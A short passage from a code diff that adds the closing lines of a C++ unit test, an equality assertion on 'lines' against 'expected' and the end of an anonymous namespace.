+    EXPECT_EQ(lines, expected);
+}
+
+} // namespace
